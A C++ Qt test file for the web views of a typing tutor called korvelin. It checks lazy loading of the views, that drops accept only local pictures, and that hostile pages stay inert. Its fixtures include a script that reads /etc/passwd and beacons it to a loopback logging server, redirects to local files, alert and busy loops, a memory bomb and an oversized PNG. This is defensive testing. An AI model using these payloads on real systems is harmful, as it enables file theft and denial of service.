// The web views: stand-ins in the form until first use, then real web views from the
// web module in their places; without the module the tutor runs on with an empty
// backdrop. The failed loads run first: once loaded, the module stays.
//
// Whatever the backdrop shows is untrusted. Hostile pages come from a server on the
// loopback address that logs every request, from local files, and from drops: none of
// them may run a script, reach a local file, open a dialog or hold the tutor.
#include "korvelin/backdropdrops.h"
#include "korvelin/webmodule.h"
#include "korvelin/webviews.h"
#include "testsupport.h"

#include <QBuffer>
#include <QDir>
#include <QElapsedTimer>
#include <QImageReader>
#include <QMimeData>
#include <QPointer>
#include <QRegularExpression>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QWebElement>
#include <QWebFrame>
#include <QWebHistory>
#include <QWebView>
#include <QWindow>
#include <memory>

namespace
{

// Every message of the module loader, whatever the test framework does with it.
QStringList loaderMessages;
QtMessageHandler previousHandler = nullptr;

void recordLoaderMessages(QtMsgType type, const QMessageLogContext &context, const QString &text)
{
    if (text.contains(QLatin1String("web module")))
        loaderMessages << text;
    previousHandler(type, context, text);
}

// The tutor window with its form laid out as if shown, as kvtest::window() leaves it.
std::unique_ptr<korvelin> newTutor()
{
    auto w = std::make_unique<korvelin>();
    w->finishConstruction();
    w->layout()->activate();
    return w;
}

QList<QWidget *> views(const Ui_korvelin &ui)
{
    return {ui.webView, ui.webView_2, ui.webView_3};
}

bool allStandIns(const Ui_korvelin &ui)
{
    for (QWidget *view : views(ui))
        if (kvtest::webView(view) || view->metaObject() != &QWidget::staticMetaObject)
            return false;
    return true;
}

// Drags urls in from outside the window onto windowPos, moves them on to dropPos if
// that differs, and drops them there, as a file manager does; true when the drop is
// taken.
bool dropAt(korvelin &w, QPoint windowPos, const QList<QUrl> &urls, QPoint dropPos = {})
{
    if (dropPos.isNull())
        dropPos = windowPos;
    QWindow *win = w.windowHandle();
    QMimeData mime;
    mime.setUrls(urls);
    const Qt::DropActions actions = Qt::CopyAction | Qt::MoveAction | Qt::LinkAction;
    QDragEnterEvent enter(windowPos, actions, &mime, Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(win, &enter);
    if (dropPos != windowPos) {
        QDragMoveEvent move(dropPos, actions, &mime, Qt::LeftButton, Qt::NoModifier);
        QCoreApplication::sendEvent(win, &move);
    }
    QDropEvent drop(dropPos, actions, &mime, Qt::LeftButton, Qt::NoModifier);
    QCoreApplication::sendEvent(win, &drop);
    return drop.isAccepted();
}

QUrl picture(const QTemporaryDir &dir, const QString &name, QColor colour)
{
    QImage image(40, 30, QImage::Format_RGB32);
    image.fill(colour);
    const QString path = dir.filePath(name);
    return image.save(path) ? QUrl::fromLocalFile(path) : QUrl();
}

// Left of the Space bar: the backdrop is the topmost widget there.
const QPoint kDropGap(390, 680);

// An HTTP server on 127.0.0.1 that serves fixed pages and logs every request it gets,
// known or not; its clients are the tutor's own web views in this thread.
class PageServer : public QTcpServer
{
public:
    PageServer()
    {
        listen(QHostAddress::LocalHost);
        connect(this, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = nextPendingConnection())
                serve(socket);
        });
    }

    void page(const QString &path, const QByteArray &type, const QByteArray &body)
    {
        m_pages[path] = {type, body};
    }
    // A redirect to location.
    void moved(const QString &path, const QByteArray &location) { m_pages[path] = {QByteArray(), location}; }
    QString address(const QString &path) const
    {
        return QStringLiteral("http://127.0.0.1:%1%2").arg(serverPort()).arg(path);
    }
    // Every request's target (path and query), oldest first.
    QStringList requests;

private:
    void serve(QTcpSocket *socket)
    {
        auto buffer = std::make_shared<QByteArray>();
        connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
        connect(socket, &QTcpSocket::readyRead, this, [this, socket, buffer] {
            *buffer += socket->readAll();
            if (!buffer->contains("\r\n\r\n"))
                return;
            const QList<QByteArray> line = buffer->left(buffer->indexOf("\r\n")).split(' ');
            const QString target = QString::fromLatin1(line.value(1));
            requests << target;
            buffer->clear();
            const auto found = m_pages.constFind(QUrl(target).path());
            QByteArray reply;
            if (found == m_pages.constEnd())
                reply = "HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n";
            else if (found->first.isEmpty())
                reply = "HTTP/1.0 302 Found\r\nLocation: " + found->second + "\r\nContent-Length: 0\r\n";
            else
                reply = "HTTP/1.0 200 OK\r\nContent-Type: " + found->first +
                        "\r\nContent-Length: " + QByteArray::number(found->second.size()) + "\r\n";
            reply += "Connection: close\r\n\r\n";
            if (found != m_pages.constEnd() && !found->first.isEmpty())
                reply += found->second;
            socket->write(reply);
            socket->disconnectFromHost();
        });
    }

    QHash<QString, QPair<QByteArray, QByteArray>> m_pages;
};

// What scripts sent to the server since request number from.
QStringList scriptRequests(const PageServer &server, int from)
{
    return server.requests.mid(from).filter(QRegularExpression("^/log"));
}

// Closes every modal window that opens while it lives, and counts them: a page that
// raises one would otherwise hold the test in its event loop.
class ModalWatch : public QObject
{
public:
    ModalWatch()
    {
        m_timer.setInterval(50);
        connect(&m_timer, &QTimer::timeout, this, [this] {
            if (QWidget *modal = QApplication::activeModalWidget()) {
                opened << modal->metaObject()->className();
                modal->close();
            }
        });
        m_timer.start();
    }
    QStringList opened;

private:
    QTimer m_timer;
};

// The process's resident memory in MB.
qint64 residentMB()
{
    QFile status(QStringLiteral("/proc/self/status"));
    if (!status.open(QIODevice::ReadOnly))
        return -1;
    for (const QByteArray &line : status.readAll().split('\n'))
        if (line.startsWith("VmRSS:"))
            return line.mid(6).trimmed().split(' ').value(0).toLongLong() / 1024;
    return -1;
}

bool writeFile(const QString &path, const QByteArray &data)
{
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(data) == data.size();
}

// A script that reads a local file and sends it, and the host name file, to the server;
// it also marks the page as scripted.
QByteArray exfiltration(const QString &server, const QString &tag)
{
    return QStringLiteral(
               "<script>document.title = 'ran';"
               "function read(u) { try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); "
               "return x.responseText; } catch (e) { return 'refused'; } }"
               "new Image().src = '%1/log?%2=' + encodeURIComponent(read('file:///etc/hostname') + "
               "read('file:///etc/passwd'));</script>")
        .arg(server, tag)
        .toUtf8();
}

// A red GIF of width x height pixels: Qt writes no GIF. Every code is a literal and the
// table is cleared before it would grow, so all codes stay three bits wide.
QByteArray redGif(quint16 width, quint16 height)
{
    QByteArray gif("GIF89a");
    const auto word = [&gif](quint16 v) { gif.append(char(v & 0xff)).append(char(v >> 8)); };
    word(width);
    word(height);
    gif.append("\x80\x00\x00\xff\x00\x00\x00\x00\xff", 9); // two colours: red, blue
    gif.append(',');
    word(0);
    word(0);
    word(width);
    word(height);
    gif.append('\0').append('\x02');
    QList<int> codes{4};
    for (int i = 0; i < width * height; ++i) {
        codes << 0;
        if (i % 2 == 1)
            codes << 4;
    }
    codes << 5;
    QByteArray packed;
    quint32 bits = 0;
    int count = 0;
    for (int code : codes) {
        bits |= quint32(code) << count;
        for (count += 3; count >= 8; count -= 8, bits >>= 8)
            packed.append(char(bits & 0xff));
    }
    if (count > 0)
        packed.append(char(bits & 0xff));
    for (int i = 0; i < packed.size(); i += 255) {
        const QByteArray block = packed.mid(i, 255);
        gif.append(char(block.size())).append(block);
    }
    return gif.append('\0').append(';');
}

} // namespace

class TestWebViews : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void cleanupTestCase();
    void withoutTheModuleTheTutorRunsOn_data();
    void withoutTheModuleTheTutorRunsOn();
    void aDropLoadsTheModuleAndShowsThePicture_data();
    void aDropLoadsTheModuleAndShowsThePicture();
    void realViewsTakeTheStandInsPlaces();
    void everyFirstUseLoadsTheViews_data();
    void everyFirstUseLoadsTheViews();
    void nothingInAPageRuns_data();
    void nothingInAPageRuns();
    void pagesCannotHoldTheTutor_data();
    void pagesCannotHoldTheTutor();
    void dropsTakeOnlyPictures_data();
    void dropsTakeOnlyPictures();
    void typedPagesAndHistoryStillWork();
    void mirrorViewsLoadAsGoDoes();

private:
    // The shared tutor, shown with its Drag and Drop window open and its web views real.
    korvelin &tutor();
    QWebView *backdrop() { return kvtest::webView(kvtest::Access::ui(tutor())->webView); }
    // Types address into the address line and presses GO, as the learner does.
    void go(const QString &address);
    // Addresses with {server} and {dir} filled in.
    QString address(QString pattern) const;
    QUrl dropAddress(const QString &item) const;
    // Lets whatever a page would still do happen.
    static void settle() { QTest::qWait(400); }

    QStringList m_moduleDirs;
    std::unique_ptr<PageServer> m_server;
    QTemporaryDir m_dir;
};

void TestWebViews::initTestCase()
{
    m_moduleDirs = kv::webModuleDirs();
    previousHandler = qInstallMessageHandler(recordLoaderMessages);

    m_server = std::make_unique<PageServer>();
    QVERIFY(m_server->isListening());
    QVERIFY(m_dir.isValid());
    PageServer &s = *m_server;
    const QString server = address("{server}");
    const QByteArray html = "text/html";
    s.page("/script.html", html,
           "<html><body><img src='/seen?typed'>" + exfiltration(server, "typed") + "</body></html>");
    s.page("/refresh.html", html,
           "<html><head><meta http-equiv='refresh' content=\"0;url=data:text/html,%3Cscript%3Enew "
           "Image().src='" +
               server.toUtf8() +
               "/log?refresh'%3C/script%3E\"></head><body><img src='/seen?refresh'></body></html>");
    s.moved("/todata", "data:text/html,%3Cscript%3Enew%20Image().src='" + server.toUtf8() +
                           "/log?redirect'%3C/script%3E");
    s.moved("/tofile", "file:///etc/hostname");
    s.page("/alert.html", html,
           "<html><body><img src='/seen?alert'><script>for (var i = 0; i < 5; ++i) alert(i); confirm('?'); "
           "prompt('?');</script></body></html>");
    // Holds the main thread five seconds after the load, if it ever runs.
    s.page("/busy.html", html,
           "<html><body><img src='/seen?busy'><script>setTimeout(function () { var end = Date.now() + 5000; "
           "while (Date.now() < end) {} }, 0);</script></body></html>");
    // About a gigabyte, if it ever runs.
    s.page("/bomb.html", html,
           "<html><body><img src='/seen?bomb'><script>var a = []; for (var i = 0; i < 64; ++i) { var b = new "
           "Array(4194304); for (var j = 0; j < b.length; ++j) b[j] = j + i; a.push(b); "
           "}</script></body></html>");
    const QByteArray field =
        "style='position: fixed; left: 0; top: 0; width: 100%; height: 100%; opacity: 0.01'";
    s.page("/file.html", html,
           "<html><body><img src='/seen?file'><input type='file' " + field + "></body></html>");
    s.page("/files.html", html,
           "<html><body><img src='/seen?files'><input type='file' multiple " + field + "></body></html>");
    s.page("/page1.html", html, "<html><body><img src='/seen?page1'><p id='marker'>one</p></body></html>");
    s.page("/page2.html", html, "<html><body><img src='/seen?page2'><p id='marker'>two</p></body></html>");
    QImage red(40, 30, QImage::Format_RGB32);
    red.fill(Qt::red);
    QBuffer png;
    png.open(QIODevice::WriteOnly);
    QVERIFY(red.save(&png, "PNG"));
    s.page("/red.png", "image/png", png.data());
    s.page("/seen", "text/plain", "");
    s.page("/log", "text/plain", "");

    const auto file = [this](const QString &name) { return m_dir.filePath(name); };
    const QByteArray page =
        "<html><body><p id='marker'>local</p>" + exfiltration(server, "local") + "</body></html>";
    QVERIFY(writeFile(file("local.html"), page));
    QVERIFY(writeFile(file("page.html"), page));
    QVERIFY(writeFile(file("refresh.html"),
                      "<html><head><meta http-equiv='refresh' content='0;url=file:///etc/hostname'>"
                      "</head><body><p id='marker'>refresh</p></body></html>"));
    QByteArray script = exfiltration(server, "svg");
    script.replace("<script>", "<script><![CDATA[").replace("</script>", "]]></script>");
    QVERIFY(writeFile(file("drawing.svg"), "<svg xmlns='http://www.w3.org/2000/svg' width='40' height='30'>" +
                                               script + "<rect width='40' height='30' fill='red'/></svg>"));
    QVERIFY(red.save(file("red.png")));
    QVERIFY(red.save(file("photo.jpg")));
    QVERIFY(red.save(file("picture.html"), "PNG")); // a picture by its content, a page by its name
    QVERIFY(writeFile(file("red.gif"), redGif(40, 30)));
    QCOMPARE(QImage(file("red.gif")).size(), QSize(40, 30));
    QCOMPARE(QImage(file("red.gif")).pixelColor(39, 29), QColor(Qt::red));
    QVERIFY(QDir(m_dir.path()).mkdir("folder.png"));
    {
        // 400 million pixels in a file of a few hundred kilobytes.
        QImage huge(20000, 20000, QImage::Format_Mono);
        QVERIFY(!huge.isNull());
        huge.fill(0);
        QVERIFY(huge.save(file("huge.png")));
    }
    QVERIFY(QFileInfo(file("huge.png")).size() < 2 * 1024 * 1024);
    {
        // A small picture by its header in a file of 200 MB (sparse, it costs no disk).
        QFile big(file("long.png"));
        QVERIFY(big.open(QIODevice::ReadWrite));
        QVERIFY(big.write(png.data()) == png.data().size());
        QVERIFY(big.resize(200 * 1024 * 1024));
    }
    QCOMPARE(QImageReader(file("long.png")).size(), QSize(40, 30));
}

korvelin &TestWebViews::tutor()
{
    kv::setWebModuleDirs(m_moduleDirs);
    korvelin &w = kvtest::window();
    if (!w.isVisible()) {
        w.show();
        if (!QTest::qWaitForWindowExposed(&w))
            qWarning("the tutor window was not exposed");
    }
    if (!kvtest::Access::ui(w)->frame_2->isVisible())
        w.showDragAndDrop();
    kvtest::loadWebModule(*kvtest::Access::ui(w));
    return w;
}

void TestWebViews::go(const QString &typed)
{
    korvelin &w = tutor();
    QWindow *win = w.windowHandle();
    for (QAbstractButton *button : {kvtest::Access::ui(w)->enableURL, kvtest::Access::ui(w)->urlGo}) {
        const QPoint at = button->mapTo(&w, button->rect().center());
        QTest::mouseMove(win, at);
        QTest::mouseClick(win, Qt::LeftButton, Qt::NoModifier, at);
        if (button == kvtest::Access::ui(w)->enableURL) {
            kvtest::Access::ui(w)->lineEdit->selectAll();
            kvtest::Access::ui(w)->lineEdit->insert(typed);
        }
    }
}

QString TestWebViews::address(QString pattern) const
{
    return pattern.replace("{server}", m_server->address(QString()))
        .replace("{dir}", QUrl::fromLocalFile(m_dir.path()).toString());
}

QUrl TestWebViews::dropAddress(const QString &item) const
{
    return item.contains(':') ? QUrl(address(item)) : QUrl::fromLocalFile(m_dir.filePath(item));
}

void TestWebViews::cleanupTestCase()
{
    qInstallMessageHandler(previousHandler);
}

void TestWebViews::withoutTheModuleTheTutorRunsOn_data()
{
    QTest::addColumn<bool>("fileThere");
    QTest::newRow("no module where it is looked for") << false;
    QTest::newRow("a file of its name that is no module") << true;
}

// Every first use finds no module: one line on stderr, the stand-ins stay, the backdrop
// takes no drop, and the controls around it still do their own part.
void TestWebViews::withoutTheModuleTheTutorRunsOn()
{
    QFETCH(bool, fileThere);
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = kv::webModuleFile();
    if (fileThere) {
        QFile fake(dir.filePath(file));
        QVERIFY(fake.open(QIODevice::WriteOnly));
        fake.write("not a module");
    }
    kv::setWebModuleDirs({dir.filePath("nowhere"), dir.path()});
    loaderMessages.clear();

    std::unique_ptr<korvelin> w = newTutor();
    Ui_korvelin &f = *kvtest::Access::ui(*w);
    w->show();
    QVERIFY(QTest::qWaitForWindowExposed(w.get()));
    QVERIFY(allStandIns(f));
    QCOMPARE(w->childAt(kDropGap), f.webView);

    QVERIFY(picture(dir, "red.png", Qt::red).isValid());
    QVERIFY(!dropAt(*w, kDropGap, {QUrl::fromLocalFile(dir.filePath("red.png"))}));
    f.enableURL->click();
    f.lineEdit->setText(QUrl::fromLocalFile(dir.filePath("red.png")).toString());
    f.urlGo->click();
    QVERIFY(!f.lineEdit->isEnabled());
    f.backWebView->click();
    f.forwardWebView->click();
    f.wvForward->click();
    QVERIFY(f.webView->isHidden() && !f.webView_2->isHidden() && !f.webView_3->isHidden());
    f.wvBack->click();
    QVERIFY(!f.webView->isHidden() && f.webView_2->isHidden() && f.webView_3->isHidden());
    f.imgBack->setStyleSheet("background-color: red;");
    f.reset->click();
    QCOMPARE(f.imgBack->styleSheet(), QString("background-color: transparent;"));
    QVERIFY(!kvtest::loadWebModule(f));

    QVERIFY(allStandIns(f));
    QCOMPARE(loaderMessages.size(), 1);
    QVERIFY2(loaderMessages[0].contains(file) && !loaderMessages[0].contains('\n'),
             qPrintable(loaderMessages[0]));
    QVERIFY(loaderMessages[0].contains(fileThere ? dir.filePath(file) : dir.filePath("nowhere")));
}

void TestWebViews::aDropLoadsTheModuleAndShowsThePicture_data()
{
    QTest::addColumn<QPoint>("dropPos");
    QTest::newRow("dropped where it entered") << kDropGap;
    QTest::newRow("moved on before the drop") << kDropGap + QPoint(20, 5);
}

// The first drag onto the backdrop loads the module; the real view takes the drop in
// the same gesture and shows the picture, and its stand-in is gone.
void TestWebViews::aDropLoadsTheModuleAndShowsThePicture()
{
    QFETCH(QPoint, dropPos);
    kv::setWebModuleDirs(m_moduleDirs);
    loaderMessages.clear();
    std::unique_ptr<korvelin> w = newTutor();
    Ui_korvelin &f = *kvtest::Access::ui(*w);
    w->show();
    QVERIFY(QTest::qWaitForWindowExposed(w.get()));
    QVERIFY(allStandIns(f));
    QPointer<QWidget> standIn = f.webView;
    QTemporaryDir dir;
    const QUrl blue = picture(dir, "blue.png", Qt::blue);
    QVERIFY(blue.isValid());

    // Named with this machine's host, as X file managers name a local file.
    QUrl named = blue;
    named.setHost(QSysInfo::machineHostName());
    QVERIFY(dropAt(*w, kDropGap, {named}, dropPos));
    QWebView *view = kvtest::webView(f.webView);
    QVERIFY(view);
    QTRY_COMPARE(view->url(), blue);
    QTRY_VERIFY(!standIn);
    QCOMPARE(w->centralWidget()->findChildren<QWidget *>("webView"), QList<QWidget *>{view});
    QCOMPARE(w->childAt(kDropGap), view);
    QVERIFY(loaderMessages.isEmpty());
}

// Name, geometry, place among the siblings, visibility and the form's properties pass
// to the real views; the form's pointers and a search by name find them.
void TestWebViews::realViewsTakeTheStandInsPlaces()
{
    kvtest::BareForm bare;
    Ui_korvelin &ui = bare.ui;
    ui.webView_2->hide();
    ui.webView->setFixedSize(ui.webView->size());
    struct Place {
        QString name;
        QRect geometry;
        int index;
        bool hidden;
        Qt::FocusPolicy focus;
        QString sheet;
    };
    QList<Place> before;
    QList<QPointer<QWidget>> standIns;
    for (QWidget *view : views(ui)) {
        before.append({view->objectName(), view->geometry(), ui.centralWidget->children().indexOf(view),
                       view->isHidden(), view->focusPolicy(), view->styleSheet()});
        standIns << view;
    }

    QVERIFY(kvtest::loadWebModule(ui));
    const QList<QWidget *> after = views(ui);
    for (int i = 0; i < after.size(); ++i) {
        const Place &was = before[i];
        QWebView *view = kvtest::webView(after[i]);
        QVERIFY2(view, qPrintable(was.name));
        QVERIFY(!standIns[i]);
        QCOMPARE(view->objectName(), was.name);
        QCOMPARE(bare.window.findChildren<QWidget *>(was.name), QList<QWidget *>{view});
        QCOMPARE(view->parentWidget(), ui.centralWidget);
        QCOMPARE(view->geometry(), was.geometry);
        QCOMPARE(ui.centralWidget->children().indexOf(view), was.index);
        QCOMPARE(view->isHidden(), was.hidden);
        QCOMPARE(view->focusPolicy(), was.focus);
        QCOMPARE(view->styleSheet(), was.sheet);
        QCOMPARE(view->url(), QUrl("about:blank"));
        QCOMPARE(view->zoomFactor(), 1.0);
    }
    QWebView *backdrop = kvtest::webView(ui.webView);
    QCOMPARE(backdrop->renderHints(), QPainter::SmoothPixmapTransform | QPainter::TextAntialiasing);
    QCOMPARE(backdrop->sizePolicy(), QSizePolicy(QSizePolicy::Fixed, QSizePolicy::Fixed));
    QCOMPARE(backdrop->minimumSize(), QSize(928, 298));
    QCOMPARE(backdrop->maximumSize(), QSize(928, 298));
    QVERIFY(backdrop->acceptDrops());
    QCOMPARE(kvtest::webView(ui.webView_2)->renderHints(), QWebView().renderHints());

    // Once real, the views stay as they are.
    QVERIFY(kvtest::loadWebModule(ui));
    QCOMPARE(views(ui), after);
}

void TestWebViews::everyFirstUseLoadsTheViews_data()
{
    QTest::addColumn<QString>("control");
    QTest::addColumn<bool>("showsPage");
    QTest::newRow("GO") << "urlGo" << true;
    QTest::newRow("Back") << "backWebView" << false;
    QTest::newRow("Forward") << "forwardWebView" << false;
    QTest::newRow("Reset") << "reset" << false;
    QTest::newRow("mirror views") << "wvForward" << false;
    QTest::newRow("backdrop view") << "wvBack" << false;
}

// Each control that uses the web views replaces the stand-ins before it acts; GO then
// shows its page, and Reset empties it again.
void TestWebViews::everyFirstUseLoadsTheViews()
{
    QFETCH(QString, control);
    QFETCH(bool, showsPage);
    std::unique_ptr<korvelin> w = newTutor();
    Ui_korvelin &f = *kvtest::Access::ui(*w);
    QVERIFY(allStandIns(f));
    QTemporaryDir dir;
    const QUrl page = picture(dir, "green.png", Qt::green);
    f.lineEdit->setText(page.toString());

    // The help windows' forms reuse some names of the main form ("reset").
    w->centralWidget()->findChild<QAbstractButton *>(control)->click();
    for (QWidget *view : views(f))
        QVERIFY(kvtest::webView(view));
    QWebView *backdrop = kvtest::webView(f.webView);
    if (!showsPage)
        return;
    QTRY_COMPARE(backdrop->url(), page);
    QTRY_VERIFY(backdrop->page()->mainFrame()->findFirstElement("img").geometry().width() == 40);
    f.reset->click();
    QTRY_VERIFY(backdrop->page()->mainFrame()->findFirstElement("img").isNull());
}

void TestWebViews::nothingInAPageRuns_data()
{
    QTest::addColumn<QString>("typed");
    QTest::addColumn<bool>("shown");
    QTest::newRow("web page") << "{server}/script.html" << true;
    QTest::newRow("local page") << "{dir}/local.html" << true;
    QTest::newRow("data page") << "data:text/html,<script>document.title = 'ran'; new Image().src = "
                                  "'{server}/log?data';</script>"
                               << false;
    QTest::newRow("javascript address") << "javascript:new Image().src = '{server}/log?js'" << false;
    QTest::newRow("web page moving itself to a data page") << "{server}/refresh.html" << true;
    QTest::newRow("web page redirected to a data page") << "{server}/todata" << false;
    QTest::newRow("web page redirected to a local file") << "{server}/tofile" << false;
    QTest::newRow("local page moving itself to another local file") << "{dir}/refresh.html" << true;
}

// A typed page is shown, but no script in it runs: nothing reaches the server from a
// script, and the view moves to no address but what was typed.
void TestWebViews::nothingInAPageRuns()
{
    QFETCH(QString, typed);
    QFETCH(bool, shown);
    typed = address(typed);
    QWebView *view = backdrop();
    const int requestsBefore = m_server->requests.size();
    go(typed);
    if (shown)
        QTRY_COMPARE_WITH_TIMEOUT(view->url(), QUrl(typed), 10000);
    settle();
    QCOMPARE(scriptRequests(*m_server, requestsBefore), QStringList());
    QVERIFY(view->title() != "ran");
    const QUrl now = view->url();
    if (shown) {
        QCOMPARE(now, QUrl(typed));
        if (now.isLocalFile())
            QVERIFY(!view->page()->mainFrame()->findFirstElement("#marker").isNull());
    } else {
        QVERIFY2(now.isEmpty() || now == QUrl("about:blank") ||
                     now == QUrl(typed).adjusted(QUrl::RemoveQuery),
                 qPrintable(now.toString()));
    }
}

void TestWebViews::pagesCannotHoldTheTutor_data()
{
    QTest::addColumn<QString>("page");
    QTest::addColumn<bool>("clickThePage");
    QTest::newRow("alert loop") << "alert" << false;
    QTest::newRow("script that never ends") << "busy" << false;
    QTest::newRow("memory bomb") << "bomb" << false;
    QTest::newRow("file field over the backdrop") << "file" << true;
    QTest::newRow("field for several files") << "files" << true;
}

// No page raises a box or a file dialog, holds the main thread or eats the memory: the
// tutor answers a click at once once the page is up.
void TestWebViews::pagesCannotHoldTheTutor()
{
    QFETCH(QString, page);
    QFETCH(bool, clickThePage);
    korvelin &w = tutor();
    QWindow *win = w.windowHandle();
    ModalWatch modal;
    const qint64 memoryBefore = residentMB();
    const QString typed = m_server->address("/" + page + ".html");
    QElapsedTimer answer;
    answer.start();
    go(typed);
    QTRY_VERIFY_WITH_TIMEOUT(m_server->requests.contains("/seen?" + page), 10000);
    QTRY_COMPARE(backdrop()->url(), QUrl(typed));
    if (clickThePage) {
        QCOMPARE(w.childAt(kDropGap), kvtest::Access::ui(w)->webView);
        QTest::mouseMove(win, kDropGap);
        QTest::mouseClick(win, Qt::LeftButton, Qt::NoModifier, kDropGap);
    }
    settle();
    const QPoint enable =
        kvtest::Access::ui(w)->enableURL->mapTo(&w, kvtest::Access::ui(w)->enableURL->rect().center());
    QVERIFY(!kvtest::Access::ui(w)->lineEdit->isEnabled());
    QTest::mouseMove(win, enable);
    QTest::mouseClick(win, Qt::LeftButton, Qt::NoModifier, enable);
    QVERIFY(kvtest::Access::ui(w)->lineEdit->isEnabled());
    // Loading from the loopback and settling take well under a second of this.
    QVERIFY2(answer.elapsed() < 2000, qPrintable(QString("%1 ms").arg(answer.elapsed())));
    QCOMPARE(modal.opened, QStringList());
    QVERIFY2(residentMB() - memoryBefore < 300,
             qPrintable(QString("%1 MB").arg(residentMB() - memoryBefore)));
    kvtest::Access::ui(w)->lineEdit->setEnabled(false);
}

void TestWebViews::dropsTakeOnlyPictures_data()
{
    QTest::addColumn<QStringList>("dropped");
    QTest::addColumn<int>("shown");
    QTest::addColumn<int>("width");
    QTest::newRow("PNG") << QStringList{"red.png"} << 0 << 40;
    QTest::newRow("JPEG") << QStringList{"photo.jpg"} << 0 << 40;
    QTest::newRow("GIF") << QStringList{"red.gif"} << 0 << 40;
    QTest::newRow("several files: the first picture")
        << QStringList{"drawing.svg", "page.html", "photo.jpg", "red.png"} << 2 << 40;
    QTest::newRow("SVG with a script") << QStringList{"drawing.svg"} << -1 << 0;
    QTest::newRow("HTML page with a script") << QStringList{"page.html"} << -1 << 0;
    QTest::newRow("picture named as a page") << QStringList{"picture.html"} << -1 << 0;
    QTest::newRow("20000 x 20000 PNG") << QStringList{"huge.png"} << -1 << 0;
    QTest::newRow("200 MB file of a small picture") << QStringList{"long.png"} << -1 << 0;
    QTest::newRow("folder") << QStringList{"folder.png"} << -1 << 0;
    QTest::newRow("missing file") << QStringList{"missing.png"} << -1 << 0;
    QTest::newRow("data address")
        << QStringList{"data:text/html,<script>new Image().src = '{server}/log?drop';</script>"} << -1 << 0;
    QTest::newRow("web address of a picture") << QStringList{"{server}/red.png"} << -1 << 0;
}

// Only local raster pictures of a bounded size are dropped; any other drop is refused
// and changes nothing, and the huge picture is refused from its header alone.
void TestWebViews::dropsTakeOnlyPictures()
{
    QFETCH(QStringList, dropped);
    QFETCH(int, shown);
    QFETCH(int, width);
    korvelin &w = tutor();
    QWebView *view = backdrop();
    go("about:blank");
    QTRY_COMPARE(view->url(), QUrl("about:blank"));
    const int history = view->history()->count();
    QList<QUrl> urls;
    for (const QString &item : dropped)
        urls << dropAddress(item);
    const qint64 memoryBefore = residentMB();
    const int requestsBefore = m_server->requests.size();
    QElapsedTimer clock;
    clock.start();
    QCOMPARE(dropAt(w, kDropGap, urls), shown >= 0);
    QVERIFY2(clock.elapsed() < 1000, qPrintable(QString::number(clock.elapsed())));
    if (shown >= 0) {
        QTRY_COMPARE(view->url(), urls.at(shown));
        QTRY_COMPARE(view->page()->mainFrame()->findFirstElement("img").geometry().width(), width);
        QCOMPARE(view->history()->currentItem().url(), urls.at(shown));
        QVERIFY(!view->history()->canGoForward());
    }
    settle();
    if (shown < 0) {
        QCOMPARE(view->url(), QUrl("about:blank"));
        QCOMPARE(view->history()->count(), history);
    }
    QCOMPARE(scriptRequests(*m_server, requestsBefore), QStringList());
    QVERIFY(view->title() != "ran");
    QVERIFY2(residentMB() - memoryBefore < 100,
             qPrintable(QString("%1 MB").arg(residentMB() - memoryBefore)));
}

// Typed web pages show, and Back and Forward walk the history through them.
void TestWebViews::typedPagesAndHistoryStillWork()
{
    korvelin &w = tutor();
    QWebView *view = backdrop();
    const QUrl one(m_server->address("/page1.html")), two(m_server->address("/page2.html"));
    go(one.toString());
    QTRY_COMPARE(view->url(), one);
    QTRY_COMPARE(view->page()->mainFrame()->findFirstElement("#marker").toPlainText(), QString("one"));
    go(two.toString());
    QTRY_COMPARE(view->url(), two);
    QTRY_COMPARE(view->page()->mainFrame()->findFirstElement("#marker").toPlainText(), QString("two"));
    kvtest::Access::ui(w)->backWebView->click();
    QTRY_COMPARE(view->url(), one);
    QTRY_COMPARE(view->page()->mainFrame()->findFirstElement("#marker").toPlainText(), QString("one"));
    kvtest::Access::ui(w)->forwardWebView->click();
    QTRY_COMPARE(view->url(), two);
    QTRY_COMPARE(view->page()->mainFrame()->findFirstElement("#marker").toPlainText(), QString("two"));
}

// The mirror views load what the backdrop shows as GO loads a page, under the same
// guard: the steps over a dropped picture, Reset and back again run without a crash.
void TestWebViews::mirrorViewsLoadAsGoDoes()
{
    korvelin &w = tutor();
    Ui_korvelin &f = *kvtest::Access::ui(w);
    QWebView *view = backdrop();
    const QUrl red = QUrl::fromLocalFile(m_dir.filePath("red.png"));
    QVERIFY(dropAt(w, kDropGap, {red}));
    QTRY_COMPARE(view->url(), red);
    QList<std::shared_ptr<QSignalSpy>> loaded;
    for (QWidget *mirror : {f.webView_2, f.webView_3})
        loaded << std::make_shared<QSignalSpy>(kvtest::webView(mirror), &QWebView::loadFinished);
    f.wvForward->click();
    for (int i = 0; i < 2; ++i) {
        QWebView *mirror = kvtest::webView(i == 0 ? f.webView_2 : f.webView_3);
        QTRY_VERIFY(mirror->url() == red && !loaded[i]->isEmpty() && loaded[i]->last().value(0).toBool());
        QCOMPARE(mirror->page()->mainFrame()->findFirstElement("img").geometry().width(), 40);
    }
    f.wvBack->click();

    // A typed local page shows in the mirrors as in the backdrop, its script dead.
    const QUrl local = QUrl::fromLocalFile(m_dir.filePath("local.html"));
    const int requestsBefore = m_server->requests.size();
    go(local.toString());
    QTRY_COMPARE(view->url(), local);
    f.wvForward->click();
    for (QWidget *mirror : {f.webView_2, f.webView_3})
        QTRY_COMPARE(kvtest::webView(mirror)->url(), local);
    settle();
    QCOMPARE(scriptRequests(*m_server, requestsBefore), QStringList());
    for (QWidget *mirror : {f.webView_2, f.webView_3}) {
        QVERIFY(kvtest::webView(mirror)->title() != "ran");
        QVERIFY(!kvtest::webView(mirror)->page()->mainFrame()->findFirstElement("#marker").isNull());
    }
    f.wvBack->click();

    f.reset->click();
    f.wvForward->click();
    for (QWidget *mirror : {f.webView_2, f.webView_3})
        QTRY_COMPARE(kvtest::webView(mirror)->page()->mainFrame()->findFirstElement("img").isNull(), true);
    f.wvBack->click();
    QVERIFY(!f.webView->isHidden());
}

KV_TEST_MAIN(TestWebViews)
#include "test_webviews.moc"
